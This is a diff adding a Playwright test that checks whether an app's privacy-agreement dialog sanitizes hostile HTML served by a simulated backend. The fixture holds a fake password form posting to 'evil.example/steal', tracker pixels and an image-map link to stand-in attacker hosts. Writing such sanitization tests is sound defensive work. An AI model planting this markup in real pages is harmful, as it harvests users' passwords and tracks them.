@@ -115,6 +115,56 @@ test.describe('getting in', () => {
     expect(new URL(page.url()).pathname).toBe('/');
   });
 
+  test('a hostile agreement text keeps its words but no form, image map or picture of another host', async ({
+    page,
+  }) => {
+    const foreign: string[] = [];
+    await page.context().route(/^https?:\/\/(evil|tracker)\.example\//, (route) => {
+      foreign.push(route.request().url());
+      return route.abort('blockedbyclient');
+    });
+    await page.addInitScript(() => {
+      const opened: unknown[] = [];
+      (window as unknown as { opened: unknown[] }).opened = opened;
+      window.open = (url?: string | URL) => {
+        opened.push(String(url));
+        return null;
+      };
+    });
+    const content =
+      '<h3>Privacy</h3><p>We keep <b>little</b>.</p>' +
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="p">' +
+      '<button id="send" type="submit">Confirm password</button></form>' +
+      '<img src="https://tracker.example/pixel.png" width="20" height="20"><img src="/agreement-seal.png" width="20" height="20">' +
+      '<p style="background: url(https://tracker.example/bg.png)">Styled</p>' +
+      '<img src="/agreement-map.png" usemap="#m" width="60" height="60"><map name="m"><area href="https://evil.example/area" shape="default"></map>';
+    await fetch(`${simulator}/__sim/fault`, {
+      method: 'POST',
+      headers: { 'Content-Type': 'application/json' },
+      body: JSON.stringify({
+        method: 'GET',
+        path: '/api/services/mobile/Notification/GetPrivacyContent',
+        status: 200,
+        contentType: 'application/json',
+        body: { __abp: true, success: true, result: { content } },
+      }),
+    });
+    const ownPicture = page.waitForRequest((request) => request.url().endsWith('/agreement-seal.png'));
+    await startWith(page, {});
+    await page.locator('ion-alert.privacy-consent a.privacy-link').first().click();
+    const message = page.locator('ion-alert.agreement-detail .alert-message');
+    await expect(message.locator('h3')).toHaveText('Privacy');
+    await expect(message).toContainText('Confirm password');
+    await expect(message.locator('form, input, button, map, area, [usemap]')).toHaveCount(0);
+    await message.getByText('Confirm password').click();
+    await message.locator('img').last().click();
+    await ownPicture;
+    expect(new URL(page.url()).pathname).toBe('/');
+    await expect(page.locator('ion-alert.agreement-detail')).toBeVisible();
+    expect(await page.evaluate(() => (window as unknown as { opened: unknown[] }).opened)).toEqual([]);
+    expect(foreign).toEqual([]);
+  });
+
   test('an empty agreement text says "Load Failed"; a refused one shows the server\'s reason', async ({ page }) => {
     const plant = (body: unknown, status = 200) =>
       fetch(`${simulator}/__sim/fault`, {
